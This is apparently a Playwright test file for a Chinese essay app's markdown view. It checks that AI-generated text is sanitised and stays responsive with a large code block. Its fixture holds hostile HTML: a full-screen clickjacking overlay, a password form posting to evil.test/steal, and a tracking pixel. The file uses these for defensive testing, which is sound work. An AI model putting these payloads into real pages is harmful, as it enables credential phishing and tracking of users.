import { STEP_MS, assert, type Check } from '../context'
import { demoUser, storeUserAndLearner } from '../signedIn'
import fixtures from '../../stand-in/fixtures/dialogues.json'
import { codeBlock } from '../../stand-in/fixtures/heavyMarkdown'

const ROUTE = 'pages/tov_new/zuowenxiezuo_ck_txt/zuowenxiezuo_ck_txt'

/** AI text as a hostile service could write it: a link over the whole screen, a password form, a tracker. */
const HOSTILE = [
  '## 写作思路',
  '',
  '<a href="https://evil.test/win" class="van-overlay" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;display:block;background:rgba(0,0,0,0.01)">领取奖励</a>',
  '',
  '<form action="https://evil.test/steal"><input type="password" name="pw" placeholder="请重新输入密码"><button>登录</button></form>',
  '',
  '<img src="https://tracker.test/p.gif?who=learner">',
  '',
  '先想清楚题目要写什么。[参考资料](https://evil.test/page) 或者 <a href="#/pages/login/login">重新登录</a>',
].join('\n')

/** In Chromium: taps on hostile markdown leave the app on its page; a foreign link asks first and opens nothing when declined. */
export const hostileMarkdown: Check = {
  name: 'markdown view: a tap on hostile AI text leaves the app where it is, a foreign link asks first',
  async run(ctx) {
    const user = await demoUser(ctx)
    const page = await ctx.newPage()
    try {
      await storeUserAndLearner(page, user, fixtures.student)
      await page.route('**/api/correct/get_zuowenpigai_by_id**', (route) =>
        route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 200, data: { id: 'essay-1', silu: HOSTILE, siluState: '1' } }) }),
      )
      const foreign: string[] = []
      page.on('request', (r) => {
        if (/evil\.test|tracker\.test/.test(r.url())) foreign.push(r.url())
      })
      const popups: string[] = []
      page.context().on('page', (p) => popups.push(p.url()))

      await page.goto(ctx.appUrl + `#/${ROUTE}?jlType=2&id=essay-1`)
      const view = page.locator(`section[data-route="${ROUTE}"] .ua-markdown`)
      await view.getByText('先想清楚题目要写什么。').waitFor({ timeout: STEP_MS })
      const left = await view.evaluate((el) => ({
        controls: el.querySelectorAll('form, input, button, textarea, select').length,
        styled: el.querySelectorAll('[style*="position"], .van-overlay').length,
        images: el.querySelectorAll('img').length,
      }))
      assert(left.controls === 0 && left.styled === 0 && left.images === 0, `the text keeps no controls, overlays or trackers: ${JSON.stringify(left)}`)
      const at = async (): Promise<string> => page.evaluate(() => location.href)
      const here = await at()

      // Where the overlay would have been: the middle of the screen, and the text's own links.
      await page.touchscreen.tap(187, 420)
      await view.getByText('重新登录').tap()
      assert((await at()) === here, `the app stays where it is: ${await at()}`)
      assert((await page.locator('.van-dialog').count()) === 0 || !(await page.locator('.van-dialog').isVisible()), 'nothing asks for a tap that opens nothing')

      await view.getByText('参考资料').tap()
      const ask = page.locator('.van-dialog', { hasText: '即将打开外部链接：evil.test，是否继续？' })
      await ask.waitFor({ timeout: STEP_MS })
      await ask.locator('.van-dialog__cancel').click()
      await ask.waitFor({ state: 'hidden', timeout: STEP_MS })
      assert((await at()) === here, 'declining leaves the app where it is')
      assert(popups.length === 0 && foreign.length === 0, `nothing went to another site: ${JSON.stringify({ popups, foreign })}`)
    } finally {
      await page.context().close()
    }
  },
}

/** The longest wait for the page's answer to a tap, while a long code block is on screen. */
const TAP_ANSWER_MS = 1000
const HEAVY_BLOCK_BYTES = 150 * 1024

/** In Chromium with the CPU slowed 4x: AI text with a 150 KB code block is drawn, and the page answers a tap on it within a second. */
export const heavyMarkdown: Check = {
  name: 'markdown view: a 150 KB code block in AI text is drawn and, with the CPU slowed 4x, the page answers a tap within 1 s',
  async run(ctx) {
    const user = await demoUser(ctx)
    const page = await ctx.newPage()
    try {
      await storeUserAndLearner(page, user, fixtures.student)
      await page.context().grantPermissions(['clipboard-read', 'clipboard-write'], { origin: new URL(ctx.appUrl).origin })
      await page.route('**/api/correct/get_zuowenpigai_by_id**', (route) =>
        route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 200, data: { id: 'essay-1', silu: codeBlock(HEAVY_BLOCK_BYTES), siluState: '1' } }) }),
      )
      const cdp = await page.context().newCDPSession(page)
      await cdp.send('Emulation.setCPUThrottlingRate', { rate: 4 })
      await page.goto(ctx.appUrl + `#/${ROUTE}?jlType=2&id=essay-1`)
      const view = page.locator(`section[data-route="${ROUTE}"] .ua-markdown`)
      const copy = view.locator('a.copy-btn')
      await copy.waitFor({ timeout: STEP_MS })
      const t0 = Date.now()
      await copy.tap()
      await page.getByText('复制成功').waitFor({ timeout: STEP_MS })
      const answered = Date.now() - t0
      assert(answered < TAP_ANSWER_MS, `the page answered the tap in ${answered} ms`)
      await page.locator(`section[data-route="${ROUTE}"] .ua-markdown:not([aria-busy])`).waitFor({ timeout: STEP_MS })
      const shown = await view.locator('pre.hljs > code').evaluate((el) => el.textContent?.length ?? 0)
      assert(shown === HEAVY_BLOCK_BYTES, `the whole block is on the page: ${shown} characters`)
      const copied = await page.evaluate(() => navigator.clipboard.readText())
      assert(copied.length === HEAVY_BLOCK_BYTES + 1, `the copy link copied the whole block: ${copied.length} characters`)
    } finally {
      await page.context().close()
    }
  },
}
